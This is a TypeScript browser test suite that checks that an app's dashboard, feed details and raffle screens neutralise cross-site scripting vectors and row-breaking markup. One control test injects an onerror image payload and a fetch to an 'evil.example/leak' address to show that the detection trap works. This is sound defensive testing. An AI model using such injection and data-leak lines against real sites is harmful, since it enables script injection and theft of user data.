/*
 * Fills the running app with posts and draws made of script-injection vectors and row-breaking
 * markup, then asserts that nothing executes and nothing shows outside its row. A test starts its
 * own app through hostileApp, changes the shared `data` object, brings the content on screen,
 * scans the drawn markup and reads the trap last. A PlacementBook hands out the strings and later
 * translates the ids that ran back into placements. The first two tests are controls: they show
 * that the trap reacts and that the raw corpus is live, without which an empty result would mean
 * little.
 */
import { describe, expect, it } from "vitest";
import {
  type AppSession,
  dangerousMarkup,
  eventsFired,
  type HostileData,
  openFromMenu,
  startApp,
  useBrowser,
  WAIT,
  waitForScreen,
} from "../harness";
import { breakouts, LAYOUT_ATTACKS } from "./layout";
import { PlacementBook, XSS_VECTORS } from "./xss-corpus";

const browser = useBrowser();
const CUSTOMER = { id: 1, userId: 1, email: "hostile@x.ng", name: "Ada", state: 1, state_name: "Lagos" };
const DASHBOARD_CUT = 300;
const BATCH = 1000;

/** A signed-in app whose feed and draw requests return the whole list, whatever limit they ask for. */
async function hostileApp(): Promise<AppSession> {
  const data: HostileData = { posts: [], draws: [], unredeemed: 1000 };
  data.replies = {
    // The handlers read `data` when a request comes in, not when they are set up, so a test can
    // swap the posts or draws of a running app and the next request returns the new list.
    next_feeds_get: () => ({ feeds: data.posts }),
    // A count far above any page, so that "Next >>" always asks again.
    feeds_get: () => ({ feeds: Array.from({ length: 5000 }, () => 0) }),
    next_raffles_get: () => ({ raffles: data.draws, unredeemed: data.unredeemed }),
  };
  // With the page's content security policy bypassed, the policy can't stop an injected handler
  // and so hide that the markup got through.
  return startApp(browser(), { stored: JSON.stringify(CUSTOMER), bypassCSP: true, data });
}

/** Shows `posts` on the Dashboard (through "Next >>") and waits for their rows and their events. */
async function showPosts(app: AppSession, posts: object[]): Promise<void> {
  app.api.data.posts = posts;
  // Counted before the click, so an earlier request can't satisfy the wait: with 1 already sent,
  // it waits for the 2nd. Batches of equal size need this, because the row count alone would
  // already match.
  const before = app.api.sent("next_feeds_get").length;
  await app.page.getByRole("button", { name: "Next >>" }).click();
  await app.api.waitFor("next_feeds_get", before + 1);
  await app.page.waitForFunction(
    (n) =>
      document.querySelectorAll(".feed-row").length === n &&
      !document.querySelector("#app > .loading-overlay"),
    posts.length,
    { timeout: 30_000 },
  );
  // Load errors, autofocus, toggles and animations fire after the rows are drawn.
  await eventsFired(app.page);
}

async function expectNothingRan(app: AppSession, book: PlacementBook, label: string): Promise<void> {
  await eventsFired(app.page);
  const ran = await app.trap.ranVectors();
  const hits = await app.trap.all();
  // Compared as descriptions rather than bare ids, so a failure prints what the book knows of the
  // vectors that ran; `label` adds the screen.
  expect(book.describe(ran), label).toEqual([]);
  expect(hits).toEqual([]);
}

describe("hostile content in posts and draws", () => {
  it("the trap notices a script that runs, a foreign request and a navigation", async () => {
    const app = await hostileApp();
    try {
      await waitForScreen(app.page, "Dashboard");
      await app.page.evaluate(() => {
        document.body.insertAdjacentHTML("beforeend", "<img src=x onerror=__xss(7)>");
        void fetch("http://evil.example/leak").catch(() => {});
      });
      await expect.poll(() => app.trap.ranVectors().then((r) => [...r])).toEqual([7]);
      // An exact match works only before the navigation below, which adds its own kind to the same
      // list; after that the test asks just that `navigation` is contained.
      await expect.poll(() => app.trap.outside.map((h) => h.kind)).toEqual(["foreign-request"]);
      await app.page.evaluate(() => {
        location.href = "/elsewhere";
      });
      await expect.poll(() => app.trap.outside.map((h) => h.kind)).toContain("navigation");
    } finally {
      await app.close();
    }
  });

  it("without the sanitiser many vectors of the corpus do run", async () => {
    const book = new PlacementBook();
    const app = await hostileApp();
    try {
      await waitForScreen(app.page, "Dashboard");
      // Vectors that take the page elsewhere would end the control early; the others are enough.
      const texts = XSS_VECTORS.flatMap((v, i) =>
        /<(meta|base)/.test(v.template) ? [] : [book.whole("raw", i)],
      );
      // As lit inserts HTML: parsed in a template, then its content put into the document.
      await app.page.evaluate((all) => {
        // Each vector gets its own div, so an unclosed tag in one can't swallow the next, and the
        // `body > div` scan below can find them.
        for (const text of all) {
          const template = document.createElement("template");
          template.innerHTML = text;
          const box = document.createElement("div");
          box.append(template.content);
          document.body.append(box);
        }
      }, texts);
      // Some vectors wait for a tap, so not all can run here: with 90 vectors, 31 would have to
      // run to pass.
      await expect
        .poll(async () => (await app.trap.ranVectors()).size, WAIT)
        .toBeGreaterThan(XSS_VECTORS.length / 3);
      // The scan for markup that waits for a tap sees the raw links and handlers.
      expect((await dangerousMarkup(app.page, "body > div")).length).toBeGreaterThan(XSS_VECTORS.length / 2);
    } finally {
      await app.close();
    }
  });

  it("Dashboard: every vector whole and cut at every position runs nothing, and no row lets content out", async () => {
    const book = new PlacementBook();
    const app = await hostileApp();
    try {
      await waitForScreen(app.page, "Dashboard");
      // One vector fills four slots of the same post, each under its own slot name, which keeps
      // title, date, picture and body apart when the book reports what ran.
      const whole = XSS_VECTORS.map((_v, i) => ({
        title: book.whole("Dashboard title", i),
        created_at: book.whole("Dashboard date", i),
        image: book.whole("feed picture name", i),
        body: book.whole("Dashboard body", i),
      }));
      const layout = LAYOUT_ATTACKS.map((body) => ({ title: "layout", image: "p.png", body }));
      await showPosts(app, [...whole, ...layout]);
      expect(await breakouts(app.page, ".feed-row")).toEqual([]);
      expect(await dangerousMarkup(app.page, ".feed-body")).toEqual([]);
      const cuts = book.cuts(`Dashboard body cut at ${DASHBOARD_CUT}`, DASHBOARD_CUT);
      // Draws at most 1000 rows at a time: 2500 cuts would give slices from 0, 1000 and 2000, the
      // last with 500. Titles keep the overall index, so `i` = 2 in the second slice is `cut
      // 1002`.
      for (let start = 0; start < cuts.length; start += BATCH) {
        await showPosts(
          app,
          cuts
            .slice(start, start + BATCH)
            .map((body, i) => ({ title: `cut ${start + i}`, image: "p.png", body })),
        );
        // Checked inside the loop, because the next batch replaces these rows.
        expect(await breakouts(app.page, ".feed-row")).toEqual([]);
        expect(await dangerousMarkup(app.page, ".feed-body")).toEqual([]);
      }
      await expectNothingRan(app, book, "Dashboard");
    } finally {
      await app.close();
    }
  });

  it("Feed details: every vector whole in a post's body, title, date and picture runs nothing", async () => {
    const book = new PlacementBook();
    const app = await hostileApp();
    try {
      await waitForScreen(app.page, "Dashboard");
      const posts = XSS_VECTORS.map((_v, i) => ({
        title: book.whole("Feed details title", i),
        created_at: book.whole("Feed details date", i),
        image: book.whole("Feed details picture name", i),
        body: book.whole("Feed details body", i),
      }));
      const layout = LAYOUT_ATTACKS.map((body) => ({ title: "layout", image: "p.png", body }));
      await showPosts(app, [...posts, ...layout]);
      for (let i = 0; i < posts.length + layout.length; i += 1) {
        // The tap goes to the row's head, away from the links and handlers in the post's body. Row
        // `i` is looked up afresh each round, after the return from the details.
        await app.page.locator(".feed-row").nth(i).locator(".feed-row-head").click();
        await waitForScreen(app.page, "FeedDetails");
        expect(await breakouts(app.page, ".feed-details")).toEqual([]);
        expect(await dangerousMarkup(app.page, ".feed-details-body")).toEqual([]);
        await app.page.getByRole("button", { name: "Back" }).click();
        await waitForScreen(app.page, "Dashboard");
      }
      await expectNothingRan(app, book, "Feed details");
    } finally {
      await app.close();
    }
  }, 240_000);

  it("Raffles: every vector in a draw's body, title, picture, price and prize runs nothing and stays in its row", async () => {
    const book = new PlacementBook();
    const app = await hostileApp();
    try {
      await waitForScreen(app.page, "Dashboard");
      const draws = XSS_VECTORS.map((_v, i) => ({
        id: i,
        title: book.whole("draw title", i),
        image: book.whole("draw picture name", i),
        price: book.whole("draw price", i),
        start_date: "2020-01-01",
        end_date: "2020-01-02",
        game_id: 1,
        game_prize: book.whole("draw prize", i),
        body: book.whole("draw body", i),
      }));
      // Ids from 1000 up stay clear of the vectors' ids, which count from 0, as long as the corpus
      // has no more than 1000 entries.
      const layout = LAYOUT_ATTACKS.map((body, i) => ({
        id: 1000 + i,
        title: "layout",
        image: "p.png",
        price: 1,
        body,
      }));
      app.api.data.draws = [...draws, ...layout];
      await openFromMenu(app.page, "Raffle Draws");
      await waitForScreen(app.page, "Raffles");
      await app.page.waitForFunction(
        (n) => document.querySelectorAll(".raffle").length === n,
        draws.length + layout.length,
      );
      await eventsFired(app.page);
      expect(await breakouts(app.page, ".raffle", ".raffle-body")).toEqual([]);
      expect(await dangerousMarkup(app.page, ".raffle-body")).toEqual([]);
      await expectNothingRan(app, book, "Raffles");
    } finally {
      await app.close();
    }
  });
});
